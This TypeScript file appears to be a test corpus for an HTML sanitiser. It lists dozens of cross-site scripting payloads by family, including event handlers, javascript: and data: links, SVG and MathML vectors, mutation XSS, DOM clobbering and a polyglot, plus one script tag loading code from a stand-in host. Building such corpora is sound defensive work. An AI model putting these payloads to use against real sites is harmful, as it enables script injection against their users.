/**
 * Hostile member texts, one or more per family of attack. Each runs `alert(1)` (or `__pwn`)
 * when it gets to execute; `keep` is a word of the payload that a member would still expect to
 * read once the active parts are gone.
 */
export interface Payload {
  family: string;
  text: string;
  keep?: string;
  /**
   * Why it stays silent even let through raw in today's Chromium: it is aimed at filters and
   * sanitisers that cut or parse again, or names the page's own objects instead of running.
   */
  rawInert?: string;
}

export const CORPUS: readonly Payload[] = [
  // Script elements.
  { family: 'script', text: '<b>gras</b><script>alert(1)</script>', keep: 'gras' },
  { family: 'script', text: '<SCRIPT SRC=//xss.invalid/x.js></SCRIPT>bonjour', keep: 'bonjour' },
  {
    family: 'script',
    text: '<scr<script>ipt>alert(1)</scr</script>ipt>',
    rawInert: 'rebuilds a script tag once a filter cuts the inner one',
  },
  { family: 'script', text: '<script\n>alert(1)</script\n>' },

  // Event handlers.
  { family: 'handler', text: '<img src=x onerror=alert(1)>' },
  { family: 'handler', text: '<img src="x" onerror="__pwn(\'img\')">' },
  { family: 'handler', text: '<body onload=alert(1)>', rawInert: 'a fragment has no body of its own' },
  { family: 'handler', text: '<input autofocus onfocus=alert(1)>' },
  { family: 'handler', text: '<details open ontoggle=alert(1)>détails</details>', keep: 'détails' },
  { family: 'handler', text: '<div onmouseover="alert(1)">survol</div>', keep: 'survol' },
  { family: 'handler', text: '<b onclick=alert(1)>clic</b>', keep: 'clic' },
  { family: 'handler', text: '<video><source onerror=alert(1)></video>' },
  {
    family: 'handler',
    text: '<p style="animation:x 1s" onanimationstart=alert(1) onanimationend=alert(1)>anim</p>',
    keep: 'anim',
  },
  {
    family: 'handler',
    text: '<marquee onstart=alert(1)>défile</marquee>',
    keep: 'défile',
    rawInert: 'older engines only',
  },

  // javascript: links, with case, entity, whitespace and control-character tricks.
  { family: 'javascript-link', text: '<a href="javascript:alert(1)">lien</a>', keep: 'lien' },
  { family: 'javascript-link', text: '<a href="JaVaScRiPt:alert(1)">casse</a>', keep: 'casse' },
  { family: 'javascript-link', text: '<a href="jav&#x09;ascript:alert(1)">tab</a>', keep: 'tab' },
  { family: 'javascript-link', text: '<a href="jav\nascript:alert(1)">ligne</a>', keep: 'ligne' },
  {
    family: 'javascript-link',
    text: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">entités</a>',
    keep: 'entités',
  },
  { family: 'javascript-link', text: '<a href="&#x6A;avascript&colon;alert(1)">colon</a>', keep: 'colon' },
  { family: 'javascript-link', text: '<a href="  \u0001javascript:alert(1)">contrôle</a>', keep: 'contrôle' },
  { family: 'javascript-link', text: '<a href=javascript:alert(1)>nu</a>', keep: 'nu' },
  { family: 'javascript-link', text: '<a href="vbscript:msgbox(1)">vb</a>', keep: 'vb' },

  // data: targets.
  {
    family: 'data-link',
    text: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">données</a>',
    keep: 'données',
  },
  { family: 'data-link', text: '<a href="DaTa:text/html,<script>alert(1)</script>">data</a>', keep: 'data' },
  { family: 'data-link', text: '<iframe src="data:text/html,<script>parent.alert(1)</script>"></iframe>' },
  {
    family: 'data-link',
    text: '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">',
  },
  {
    family: 'data-link',
    text: '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    rawInert: 'a picture never runs script',
  },

  // SVG.
  { family: 'svg', text: '<svg onload=alert(1)>' },
  { family: 'svg', text: '<svg><script>alert(1)</script></svg>' },
  {
    family: 'svg',
    text: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">svg</text></a></svg>',
  },
  { family: 'svg', text: '<svg><animate onbegin=alert(1) attributeName=x dur=1s>' },
  {
    family: 'svg',
    text: '<svg><set attributeName="onmouseover" to="alert(1)"/><rect width=9 height=9 /></svg>',
    rawInert: 'older engines only',
  },
  { family: 'svg', text: '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>' },

  // MathML. Like SVG, it goes away with what it holds: its insides are where markup changes
  // meaning between parses, so no word of it is kept.
  {
    family: 'mathml',
    text: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    rawInert: 'aimed at a sanitiser that parses twice',
  },
  { family: 'mathml', text: '<math href="javascript:alert(1)">formule</math>' },
  {
    family: 'mathml',
    text: '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">action</maction></math>',
  },

  // Mutation XSS: markup that changes meaning when parsed again.
  { family: 'mutation', text: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
  {
    family: 'mutation',
    text: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    rawInert: 'aimed at a sanitiser that parses twice',
  },
  { family: 'mutation', text: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
  {
    family: 'mutation',
    text: '<xmp><img src=x onerror=alert(1)></xmp>',
    rawInert: 'raw text until parsed again',
  },
  {
    family: 'mutation',
    text: '<textarea><img src=x onerror=alert(1)></textarea>',
    rawInert: 'raw text until parsed again',
  },
  {
    family: 'mutation',
    text: '<template><img src=x onerror=alert(1)></template>',
    rawInert: 'inert until its content is taken out',
  },
  {
    family: 'mutation',
    text: '<a title="&lt;/a&gt;&lt;img src=x onerror=alert(1)&gt;">titre</a>',
    keep: 'titre',
    rawInert: 'an attribute that a careless serialiser would unescape',
  },
  { family: 'mutation', text: '<!--><img src=x onerror=alert(1)>-->' },
  { family: 'mutation', text: '<![CDATA[><img src=x onerror=alert(1)>]]>' },

  // Broken and unquoted attributes.
  {
    family: 'broken',
    text: '<img src=x onerror=alert(1)//',
    rawInert: 'completed by whatever markup follows it',
  },
  { family: 'broken', text: '<img """><script>alert(1)</script>">' },
  { family: 'broken', text: '<img/src="x"/onerror=alert(1)>' },
  { family: 'broken', text: "<div/onmouseover='alert(1)'>barre</div>", keep: 'barre' },
  { family: 'broken', text: '<img src=x:alert(alt) onerror=eval(src) alt=0>' },
  { family: 'broken', text: '<a href="x" onclick=alert(1) title=\'a\'"b>guillemets</a>', keep: 'guillemets' },
  { family: 'broken', text: '"><img src=x onerror=alert(1)>' },
  { family: 'broken', text: "'><img src=x onerror=alert(1)>" },

  // DOM clobbering of the page's own names.
  {
    family: 'clobbering',
    text: '<a id="UI" name="UI" href="https://x.example">ui</a>',
    keep: 'ui',
    rawInert: 'clobbers names instead of running',
  },
  {
    family: 'clobbering',
    text: '<form id="toasts"><input name="append"></form>',
    rawInert: 'clobbers names instead of running',
  },
  {
    family: 'clobbering',
    text: '<img name="getElementById"><img name="cookie">',
    rawInert: 'clobbers names instead of running',
  },
  {
    family: 'clobbering',
    text: '<a id="__pwn">x</a><a id="__pwn" name="call">y</a>',
    rawInert: 'clobbers names instead of running',
  },

  // Styles, navigation and base tricks.
  { family: 'style', text: '<p style="background:url(javascript:alert(1))">fond</p>', keep: 'fond' },
  { family: 'style', text: '<style>*{background:url("javascript:alert(1)")}</style>' },
  { family: 'style', text: '<link rel=stylesheet href="javascript:alert(1)">' },
  { family: 'style', text: '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' },
  { family: 'style', text: '<base href="javascript:alert(1)//">' },

  // A polyglot that fits many contexts at once.
  {
    family: 'polyglot',
    text: 'jaVasCript:/*-/*`/*\\`/*\'/*"/**/(/* */oNcliCk=alert() )//%0D%0A%0d%0a//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=alert()//>\\x3e',
  },
];
